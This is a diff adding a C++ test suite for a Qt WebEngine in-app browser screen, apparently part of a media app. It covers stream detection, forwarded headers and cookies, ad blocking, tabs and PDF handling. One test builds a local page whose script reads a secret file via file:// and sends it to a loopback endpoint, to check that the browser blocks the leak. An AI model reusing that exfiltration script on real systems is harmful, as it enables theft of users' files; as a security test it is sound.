@@ -1,0 +1,455 @@
+#include "baglanti_tarayici_ekrani.h"
+
+#include "cekirdek/gorev.h"
+#include "destek/test_ortami.h"
+#include "ekranlar/baglantilar/baglanti_oynatici_ekrani.h"
+#include "ekranlar/baglantilar/baglanti_pdf_ekrani.h"
+#include "ekranlar/ekran_kancalari.h"
+#include "platform/tercih_deposu.h"
+#include "servisler/baglantilar/baglanti_servisi.h"
+#include "servisler/medya/izleme_konumlari.h"
+#include "servisler/tv_menusu_kaynagi.h"
+#include "tema/sakin_yuzey.h"
+#include "tema/tema_servisi.h"
+#include "veritabani/baglanti_sorgulari.h"
+#include "veritabani/veritabani.h"
+
+#include <QDir>
+#include <QFile>
+#include <QGuiApplication>
+#include <QJsonDocument>
+#include <QJsonObject>
+#include <QProcess>
+#include <QTemporaryDir>
+#include <QWebEnginePage>
+#include <QWebEngineView>
+
+#include <qcoro/qcorotask.h>
+
+#include <gtest/gtest.h>
+
+#include <memory>
+
+using namespace kavilo;
+using namespace Qt::StringLiterals;
+
+namespace {
+
+// One loopback web server (tests/tarayici/sayfa_sunucusu.py) with its request log.
+struct Sunucu {
+  QProcess surec;
+  QString gunluk;
+  int port = 0;
+  void baslat(const QString &kok, const QString &gunlukYolu) {
+    gunluk = gunlukYolu;
+    surec.start(u"python3"_s, {QStringLiteral(KAVILO_TEST_KAYNAK "/tarayici/sayfa_sunucusu.py"), kok, gunluk});
+    ASSERT_TRUE(surec.waitForStarted(10000));
+    ASSERT_TRUE(test::bekleKadar([&] { return surec.canReadLine(); }, 20000));
+    port = surec.readLine().trimmed().toInt();
+    ASSERT_GT(port, 0);
+  }
+  ~Sunucu() {
+    surec.kill();
+    surec.waitForFinished(5000);
+  }
+  std::vector<QJsonObject> istekler() const {
+    std::vector<QJsonObject> r;
+    QFile f(gunluk);
+    if (!f.open(QIODevice::ReadOnly))
+      return r;
+    for (const QByteArray &s : f.readAll().split('\n'))
+      if (!s.isEmpty())
+        r.push_back(QJsonDocument::fromJson(s).object());
+    return r;
+  }
+  bool istendi(const QString &yolParcasi) const {
+    for (const QJsonObject &o : istekler())
+      if (o.value(u"yol").toString().contains(yolParcasi))
+        return true;
+    return false;
+  }
+  QString adres(const QString &yol) const { return u"http://127.0.0.1:%1/%2"_s.arg(port).arg(yol); }
+};
+
+void _yaz(const QString &yol, const QByteArray &icerik) {
+  QFile f(yol);
+  ASSERT_TRUE(f.open(QIODevice::WriteOnly));
+  f.write(icerik);
+}
+
+class BaglantiTarayici : public ::testing::Test {
+protected:
+  static inline std::unique_ptr<test::GeciciEv> ev;
+  static inline std::unique_ptr<QTemporaryDir> kok;
+  static inline std::unique_ptr<Sunucu> site, reklam;
+
+  static void SetUpTestSuite() {
+    // Root cannot start the engine's sandbox; adverts resolve to loopback.
+    qputenv("QTWEBENGINE_CHROMIUM_FLAGS", "--no-sandbox --host-resolver-rules=\"MAP *.doubleclick.net 127.0.0.1\"");
+    ev = std::make_unique<test::GeciciEv>();
+    kok = std::make_unique<QTemporaryDir>();
+    const QString k = kok->path();
+    QDir().mkpath(k + u"/site/canli"_s);
+    QDir().mkpath(k + u"/reklam"_s);
+    // An HLS master of three variants and one audio rendition, made by ffmpeg.
+    QProcess ff;
+    ff.setWorkingDirectory(k + u"/site/canli"_s);
+    ff.start(u"ffmpeg"_s, {u"-v"_s,
+                           u"error"_s,
+                           u"-f"_s,
+                           u"lavfi"_s,
+                           u"-i"_s,
+                           u"testsrc=size=320x180:rate=10"_s,
+                           u"-f"_s,
+                           u"lavfi"_s,
+                           u"-i"_s,
+                           u"sine"_s,
+                           u"-t"_s,
+                           u"2"_s,
+                           u"-map"_s,
+                           u"0:v"_s,
+                           u"-map"_s,
+                           u"0:v"_s,
+                           u"-map"_s,
+                           u"0:v"_s,
+                           u"-map"_s,
+                           u"1:a"_s,
+                           u"-c:v"_s,
+                           u"libx264"_s,
+                           u"-preset"_s,
+                           u"ultrafast"_s,
+                           u"-s:v:0"_s,
+                           u"160x90"_s,
+                           u"-s:v:1"_s,
+                           u"320x180"_s,
+                           u"-s:v:2"_s,
+                           u"640x360"_s,
+                           u"-c:a"_s,
+                           u"aac"_s,
+                           u"-f"_s,
+                           u"hls"_s,
+                           u"-hls_time"_s,
+                           u"1"_s,
+                           u"-hls_playlist_type"_s,
+                           u"vod"_s,
+                           u"-master_pl_name"_s,
+                           u"ana.m3u8"_s,
+                           u"-var_stream_map"_s,
+                           u"v:0,agroup:ses v:1,agroup:ses v:2,agroup:ses a:0,agroup:ses,name:tr,default:yes"_s,
+                           u"-hls_segment_filename"_s,
+                           u"v%v_%03d.ts"_s,
+                           u"v%v.m3u8"_s});
+    ASSERT_TRUE(ff.waitForFinished(60000));
+    ASSERT_EQ(ff.exitCode(), 0) << ff.readAllStandardError().toStdString();
+    reklam = std::make_unique<Sunucu>();
+    reklam->baslat(k + u"/reklam"_s, k + u"/reklam.log"_s);
+    _yaz(k + u"/reklam/r.js"_s, "window.reklamYuklendi = 1;");
+    site = std::make_unique<Sunucu>();
+    site->baslat(k + u"/site"_s, k + u"/site.log"_s);
+    // The stream page: the player's request through fetch with a query and upper case,
+    // then the variant playlists; a blob source; an address with a further ending.
+    _yaz(k + u"/site/akis.html"_s,
+         "<html><head><title>Akis</title></head><body><video id=v></video><img src='x.mp4.html'>"
+         "<script>document.cookie='oturum=42; path=/';"
+         "console.debug('__kavilo_akis__'+location.origin+'/kopru/master');"
+         "fetch('canli/ana.m3u8?k=1').then(function(r){return r.text();}).then(function(){"
+         "setTimeout(function(){fetch('canli/v0.m3u8');fetch('canli/v1.m3u8');fetch('canli/vtr.m3u8');"
+         "document.getElementById('v').src=URL.createObjectURL(new Blob(['x']));},1500);});"
+         "</script></body></html>");
+    _yaz(k + u"/site/reklam.html"_s,
+         QStringLiteral("<html><head><title>once</title><script src='http://ads.doubleclick.net:%1/r.js' "
+                        "onload=\"document.title='yuklendi'\" onerror=\"document.title='hata'\"></script>"
+                        "</head><body><ins class='adsbygoogle'>reklam</ins></body></html>")
+             .arg(reklam->port)
+             .toUtf8());
+    _yaz(k + u"/site/acilir.html"_s,
+         "<html><body><script>window.open('about:blank');window.open('/akis.html?yeni=1');</script></body></html>");
+    _yaz(k + u"/site/belge.pdf"_s, "%PDF-1.4\n%%EOF\n");
+    _yaz(k + u"/site/kanallar.txt"_s, "  \n#EXTM3U\n#EXTINF:-1,Bir\nhttp://a.test/1.m3u8\n");
+    _yaz(k + u"/site/duz.html"_s, "<html><head><title>Duz</title></head><body>duz</body></html>");
+  }
+  static void TearDownTestSuite() {
+    site.reset();
+    reklam.reset();
+    kok.reset();
+    ev.reset();
+  }
+
+  void SetUp() override {
+    // A write the last test's browser left behind lands first.
+    ASSERT_TRUE(test::bekleKadar([] { return !BaglantiTarayiciEkrani::sekmeYaziyor(); }, 20000));
+    QCoro::waitFor(BaglantiServisi::sekmeleriYaz(0, {}));
+    db = std::make_unique<Veritabani>(kok->path() + u"/kavilo_%1.sqlite"_s.arg(++sayac));
+  }
+
+  std::unique_ptr<BaglantiTarayiciEkrani> ac(const QString &adres) {
+    auto e = std::make_unique<BaglantiTarayiciEkrani>(*db, adres);
+    e->resize(800, 600);
+    e->show();
+    return e;
+  }
+
+  static ::testing::AssertionResult yuklendi(BaglantiTarayiciEkrani &e, int enAz = 1) {
+    if (test::bekleKadar([&] { return e.yuklemeSayaci() >= enAz; }, 60000))
+      return ::testing::AssertionSuccess();
+    return ::testing::AssertionFailure() << "yükleme " << e.yuklemeSayaci() << "/" << enAz << ", ilerleme "
+                                         << e.ilerleme() << ", adres " << e.mevcutAdres().toStdString() << ", "
+                                         << (e.gorunum() ? e.gorunum()->url().toString().toStdString() : "");
+  }
+
+  QString betik(BaglantiTarayiciEkrani &e, const QString &kod) {
+    QString sonuc;
+    bool bitti = false;
+    e.gorunum()->page()->runJavaScript(kod, [&](const QVariant &v) {
+      sonuc = v.toString();
+      bitti = true;
+    });
+    test::bekleKadar([&] { return bitti; }, 20000);
+    return sonuc;
+  }
+
+  std::unique_ptr<Veritabani> db;
+  static inline int sayac = 0;
+};
+
+} // namespace
+
+// The master playlist the page's player fetches is one entry with its information; its
+// variant and audio playlists leave the list; the further ending and the blob never come;
+// the headers prepared for it carry the page and the cookie the page set.
+TEST_F(BaglantiTarayici, MasterBulunurAltlariGizlenir) {
+  TvMenusuKaynagi::bilgi().ayarla({});
+  auto e = ac(site->adres(u"akis.html"_s));
+  ASSERT_TRUE(yuklendi(*e));
+  const QString master = site->adres(u"canli/ana.m3u8?k=1"_s);
+  ASSERT_TRUE(test::bekleKadar([&] { return TvMenusuKaynagi::bilgi().deger().count(master) == 1; }, 30000));
+  const AkisBilgi &b = TvMenusuKaynagi::bilgi().deger().at(master);
+  ASSERT_EQ(b.varyantlar.size(), 3u);
+  EXPECT_EQ(b.varyantlar[2].yukseklik, 360);
+  EXPECT_EQ(b.sesAdlari.size(), 1);
+  // The variants the page fetched afterwards are hidden.
+  ASSERT_TRUE(test::bekleKadar([&] { return site->istendi(u"vtr.m3u8"_s); }, 20000));
+  test::olaylariIsle(500);
+  QStringList bulunan = e->akislar();
+  bulunan.sort();
+  QStringList beklenen{site->adres(u"kopru/master"_s), master};
+  beklenen.sort();
+  EXPECT_EQ(bulunan, beklenen);
+
+  auto basliklar = QCoro::waitFor(e->akisBasliklariHazirla(master));
+  auto deger = [&](const char *ad) {
+    for (const auto &[a, d] : basliklar)
+      if (a.compare(QLatin1StringView(ad), Qt::CaseInsensitive) == 0)
+        return d;
+    return QString();
+  };
+  EXPECT_EQ(deger("Referer"), site->adres(u"akis.html"_s));
+  EXPECT_EQ(deger("Origin"), u"http://127.0.0.1:%1"_s.arg(site->port));
+  EXPECT_FALSE(deger("User-Agent").isEmpty());
+  EXPECT_EQ(deger("Cookie"), u"oturum=42"_s);
+  // The inspection of the master the page requested carried the page's headers and
+  // cookie; the one the hook alone named went without either.
+  ASSERT_TRUE(test::bekleKadar([&] { return site->istendi(u"/kopru/master"_s); }, 20000));
+  bool cerezli = false;
+  for (const QJsonObject &o : site->istekler()) {
+    const QString yol = o.value(u"yol").toString();
+    if (yol == u"/canli/ana.m3u8?k=1" && o.value(u"cookie").toString() == u"oturum=42" &&
+        o.value(u"referer").toString() == site->adres(u"akis.html"_s))
+      cerezli = true;
+    if (yol == u"/kopru/master") {
+      EXPECT_EQ(o.value(u"cookie").toString(), QString());
+      EXPECT_EQ(o.value(u"referer").toString(), QString());
+    }
+  }
+  EXPECT_TRUE(cerezli);
+  // Adding the found master saves one live link whose source is the page.
+  QCoro::waitFor(e->akisEkleSec(master));
+  const auto kayit = QCoro::waitFor(db->baglantilar().ustBaglantiAdresle(master));
+  ASSERT_TRUE(kayit);
+  EXPECT_EQ(kayit->tur, u"canli"_s);
+  EXPECT_EQ(kayit->kaynak, site->adres(u"akis.html"_s));
+  // The bridge's report is listed (it is certain) but not hidden or inspected further.
+  // The page's own tab was stored with its title.
+  const Sekmeler s = QCoro::waitFor(BaglantiServisi::sekmeleriOku());
+  ASSERT_EQ(s.sekmeler.size(), 1u);
+  EXPECT_EQ(s.sekmeler[0].baslik, u"Akis"_s);
+}
+
+// With blocking on, the advert host is never asked and the page's script still loads
+// (an empty answer); the hiding style is one element after on, off, on.
+TEST_F(BaglantiTarayici, ReklamEngellenir) {
+  auto e = ac(site->adres(u"duz.html"_s));
+  ASSERT_TRUE(yuklendi(*e));
+  ASSERT_FALSE(e->reklamEngeli());
+  QCoro::waitFor(e->reklamDegistir());
+  ASSERT_TRUE(e->reklamEngeli());
+  const int once = e->yuklemeSayaci();
+  e->git(site->adres(u"reklam.html"_s));
+  ASSERT_TRUE(yuklendi(*e, once + 1));
+  ASSERT_TRUE(test::bekleKadar([&] { return e->gorunum()->title() == u"yuklendi"; }, 20000))
+      << e->gorunum()->title().toStdString();
+  EXPECT_TRUE(reklam->istekler().empty());
+  QCoro::waitFor(e->reklamDegistir());
+  QCoro::waitFor(e->reklamDegistir());
+  test::olaylariIsle(300);
+  EXPECT_EQ(betik(*e, u"String(document.querySelectorAll('#__kavilo_reklam').length)"_s), u"1"_s);
+  EXPECT_EQ(betik(*e, u"getComputedStyle(document.querySelector('ins')).display"_s), u"none"_s);
+  // Off and reloaded: the advert comes back.
+  QCoro::waitFor(e->reklamDegistir());
+  const int iki = e->yuklemeSayaci();
+  e->gorunum()->reload();
+  ASSERT_TRUE(yuklendi(*e, iki + 1));
+  ASSERT_TRUE(test::bekleKadar([&] { return !reklam->istekler().empty(); }, 20000));
+}
+
+// Tabs come back after a restart with the active one; a page's pop-up for http opens a
+// tab, one for about:blank nothing; a link to a PDF opens the PDF screen instead.
+TEST_F(BaglantiTarayici, SekmelerAcilirVePdf) {
+  std::vector<QPointer<QWidget>> itilen;
+  auto eski = ekranKancalari().it;
+  ekranKancalari().it = [&](QWidget *w) { itilen.emplace_back(w); };
+  {
+    auto e = ac(site->adres(u"acilir.html"_s));
+    ASSERT_TRUE(yuklendi(*e));
+    ASSERT_TRUE(test::bekleKadar([&] { return e->sekmeler().sekmeler.size() == 2; }, 20000));
+    // The new tab's page loads and takes the tab; about:blank made none.
+    ASSERT_TRUE(
+        test::bekleKadar([&] { return e->sekmeler().sekmeler[1].baslik == u"Akis"_s && e->ilerleme() >= 1; }, 30000));
+    EXPECT_EQ(e->sekmeler().sekmeler.size(), 2u);
+    EXPECT_EQ(e->sekmeler().aktif, 1);
+    EXPECT_TRUE(e->sekmeler().sekmeler[1].adres.endsWith(u"/akis.html?yeni=1"_s))
+        << e->sekmeler().sekmeler[1].adres.toStdString();
+    e->git(site->adres(u"belge.pdf"_s));
+    ASSERT_TRUE(test::bekleKadar([&] { return !itilen.empty(); }, 20000));
+    EXPECT_NE(qobject_cast<BaglantiPdfEkrani *>(itilen.front().data()), nullptr);
+    ASSERT_TRUE(
+        test::bekleKadar([&] { return QCoro::waitFor(BaglantiServisi::sekmeleriOku()).sekmeler.size() == 2; }, 20000));
+  }
+  for (auto &w : itilen)
+    delete w.data();
+  ekranKancalari().it = eski;
+  auto ikinci = ac({});
+  ASSERT_TRUE(test::bekleKadar([&] { return ikinci->sekmelerYuklendi(); }, 20000));
+  EXPECT_EQ(ikinci->sekmeler().sekmeler.size(), 2u);
+  EXPECT_EQ(ikinci->sekmeler().aktif, 1);
+}
+
+// A local page cannot read another file of the home folder and send it away.
+TEST_F(BaglantiTarayici, YerelSayfaDosyaOkuyamaz) {
+  const QString gizli = ev->yol() + u"/gizli.txt"_s;
+  _yaz(gizli, "parola");
+  const QString sayfa = ev->yol() + u"/yerel.html"_s;
+  _yaz(sayfa, QStringLiteral("<html><head><title>once</title></head><body><script>"
+                             "function gonder(t){new Image().src='%1?'+encodeURIComponent(t);}"
+                             "var x=new XMLHttpRequest();try{x.open('GET','file://%2');"
+                             "x.onload=function(){gonder('xhr'+x.responseText);};x.send();}catch(e){}"
+                             "fetch('file://%2').then(function(r){return r.text();}).then(function(t){gonder('f'+t);})"
+                             ".catch(function(){}).finally(function(){document.title='bitti';});"
+                             "</script></body></html>")
+                  .arg(site->adres(u"sizinti"_s), gizli)
+                  .toUtf8());
+  auto e = ac(u"file://"_s + sayfa);
+  ASSERT_TRUE(test::bekleKadar([&] { return e->gorunum() && e->gorunum()->title() == u"bitti"; }, 60000));
+  test::olaylariIsle(1000);
+  EXPECT_FALSE(site->istendi(u"sizinti"_s));
+}
+
+// A page whose text is a playlist shows the banner; a plain page after it does not.
+TEST_F(BaglantiTarayici, ListeSayfasiBandi) {
+  auto e = ac(site->adres(u"kanallar.txt"_s));
+  ASSERT_TRUE(yuklendi(*e));
+  ASSERT_TRUE(test::bekleKadar([&] { return e->listeSayfasi(); }, 20000));
+  EXPECT_TRUE(e->findChild<QWidget *>(u"liste_bandi"_s)->isVisible());
+  const int once = e->yuklemeSayaci();
+  e->git(site->adres(u"duz.html"_s));
+  ASSERT_TRUE(yuklendi(*e, once + 1));
+  ASSERT_TRUE(test::bekleKadar([&] { return !e->listeSayfasi(); }, 20000));
+  EXPECT_FALSE(e->findChild<QWidget *>(u"liste_bandi"_s)->isVisible());
+}
+
+// Pictures for a person: three tabs, the streams badge and the bars, light and dark.
+TEST_F(BaglantiTarayici, EkranGoruntuleri) {
+  for (const Parlaklik p : {Parlaklik::acik, Parlaklik::koyu}) {
+    SakinYuzey::uygula(SakinYuzey::olustur(QColor::fromRgba(0xFF3F6FD8), p));
+    ASSERT_TRUE(test::bekleKadar([] { return !BaglantiTarayiciEkrani::sekmeYaziyor(); }, 20000));
+    QCoro::waitFor(BaglantiServisi::sekmeleriYaz(
+        0, {{site->adres(u"duz.html"_s), u"Düz sayfa"_s}, {site->adres(u"kanallar.txt"_s), u"Kanallar"_s}}));
+    auto e = ac(site->adres(u"akis.html"_s));
+    ASSERT_TRUE(yuklendi(*e));
+    ASSERT_TRUE(test::bekleKadar([&] { return !e->akislar().isEmpty(); }, 30000));
+    EXPECT_EQ(e->sekmeler().sekmeler.size(), 3u);
+    test::olaylariIsle(800);
+    const QString yol = test::ciktiKlasoru() + u"/tarayici_"_s + (p == Parlaklik::acik ? u"acik"_s : u"koyu"_s) + u'_' +
+                        QGuiApplication::platformName() + u".png"_s;
+    EXPECT_TRUE(e->grab().save(yol)) << yol.toStdString();
+  }
+  SakinYuzey::uygula(SakinYuzey::olustur(QColor::fromRgba(TemaServisi::kIlkTohum), Parlaklik::acik));
+}
+
+// Closing the browser mid-load and mid-inspection leaves nothing running against it.
+TEST_F(BaglantiTarayici, YukleniyorkenKapanir) {
+  {
+    auto e = ac(site->adres(u"akis.html"_s));
+    test::olaylariIsle(50);
+  }
+  {
+    auto e = ac(site->adres(u"akis.html"_s));
+    ASSERT_TRUE(test::bekleKadar([&] { return !e->akislar().isEmpty(); }, 30000));
+  }
+  // The callbacks and replies of both arrive with no browser behind them.
+  test::olaylariIsle(3000);
+  auto e = ac(site->adres(u"duz.html"_s));
+  ASSERT_TRUE(yuklendi(*e));
+  EXPECT_EQ(e->mevcutBaslik(), u"Duz"_s);
+}
+
+// Playing a found stream: the player fetches it with the page's Referer, Origin and
+// cookie, as the page's own player did (the server logs them).
+TEST_F(BaglantiTarayici, AkisSayfaBasliklariylaOynar) {
+  qputenv("KAVILO_MPV_AO", "null");
+  TercihDeposu depo{kok->path() + u"/oynatici_tercihleri.json"_s};
+  IzlemeKonumlari::ornekAyarla(std::make_unique<IzlemeKonumlari>(depo));
+  std::vector<QPointer<QWidget>> itilen;
+  auto eski = ekranKancalari().it;
+  ekranKancalari().it = [&](QWidget *w) {
+    itilen.emplace_back(w);
+    w->resize(480, 360);
+    w->show();
+  };
+  {
+    auto e = ac(site->adres(u"akis.html"_s));
+    ASSERT_TRUE(yuklendi(*e));
+    const QString master = site->adres(u"canli/ana.m3u8?k=1"_s);
+    ASSERT_TRUE(test::bekleKadar([&] { return e->akislar().contains(master); }, 30000));
+    // The page's own requests end with its last playlist; what follows is the player's.
+    ASSERT_TRUE(test::bekleKadar([&] { return site->istendi(u"vtr.m3u8"_s); }, 30000));
+    test::olaylariIsle(500);
+    const std::size_t once = site->istekler().size();
+    arkaPlandaBaslat(e->akisOynat(master), u"test"_s);
+    ASSERT_TRUE(test::bekleKadar([&] { return !itilen.empty(); }, 20000));
+    auto *oynatici = qobject_cast<BaglantiOynaticiEkrani *>(itilen.front().data());
+    ASSERT_NE(oynatici, nullptr);
+    // A segment the player asked for, with the page's headers.
+    auto segmentIstendi = [&] {
+      const auto l = site->istekler();
+      for (std::size_t i = once; i < l.size(); ++i)
+        if (l[i].value(u"yol").toString().endsWith(u".ts"_s))
+          return true;
+      return false;
+    };
+    ASSERT_TRUE(test::bekleKadar(segmentIstendi, 60000)) << oynatici->hata().toStdString();
+    const auto l = site->istekler();
+    for (std::size_t i = once; i < l.size(); ++i) {
+      const QString yol = l[i].value(u"yol").toString();
+      if (!yol.startsWith(u"/canli/"_s))
+        continue;
+      EXPECT_EQ(l[i].value(u"referer").toString(), site->adres(u"akis.html"_s)) << yol.toStdString();
+      EXPECT_EQ(l[i].value(u"origin").toString(), u"http://127.0.0.1:%1"_s.arg(site->port)) << yol.toStdString();
+      EXPECT_EQ(l[i].value(u"cookie").toString(), u"oturum=42"_s) << yol.toStdString();
+    }
+    for (auto &w : itilen)
+      delete w.data();
+  }
+  ekranKancalari().it = eski;
+  IzlemeKonumlari::ornekAyarla(nullptr);
+}
